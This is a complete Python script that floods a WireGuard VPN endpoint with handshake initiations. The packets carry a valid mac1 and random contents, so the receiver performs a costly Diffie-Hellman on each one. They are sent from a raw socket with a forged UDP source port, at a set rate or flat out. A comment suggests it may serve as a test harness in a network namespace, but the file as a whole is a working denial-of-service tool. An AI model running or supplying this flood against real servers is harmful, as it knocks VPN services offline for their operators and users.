#!/usr/bin/python3
"""Floods a WireGuard endpoint with handshake initiations that pass mac1 (they need nothing
but the receiver's public key) and carry a forged source address and port, from a raw
socket, for SECONDS at RATE a second (as fast as it can without one); prints the number
sent. The rest of each initiation
is random: the receiver spends a Diffie-Hellman on it before it can tell.

    initiation_flood.py PUBLIC_KEY_BASE64 SOURCE_IP SOURCE_PORT DEST_IP DEST_PORT SECONDS [RATE]
"""
import base64
import hashlib
import os
import socket
import struct
import sys
import time


def initiation(public_key):
    mac1_key = hashlib.blake2s(b"mac1----" + public_key).digest()
    body = struct.pack("<II", 1, int.from_bytes(os.urandom(4), "little")) + os.urandom(32 + 48 + 28)
    mac1 = hashlib.blake2s(body, key=mac1_key, digest_size=16).digest()
    return body + mac1 + bytes(16)


def main():
    public_key = base64.b64decode(sys.argv[1])
    source, source_port = sys.argv[2], int(sys.argv[3])
    dest, dest_port = sys.argv[4], int(sys.argv[5])
    seconds = float(sys.argv[6])
    rate = float(sys.argv[7]) if len(sys.argv) > 7 else 0
    messages = [initiation(public_key) for _ in range(64)]
    # The kernel writes the IP header with SOURCE_IP (an address of this namespace); the UDP
    # header is ours, so the source port is whatever we say. A zero checksum means none.
    s = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_UDP)
    s.bind((source, 0))
    datagrams = [struct.pack("!HHHH", source_port, dest_port, 8 + len(m), 0) + m for m in messages]
    sent = 0
    start = time.monotonic()
    end = start + seconds
    while (now := time.monotonic()) < end:
        if rate and sent > rate * (now - start):
            time.sleep(0.0005)
            continue
        for d in datagrams:
            try:
                s.sendto(d, (dest, 0))
                sent += 1
            except OSError:
                pass
    print(sent, flush=True)


if __name__ == "__main__":
    main()
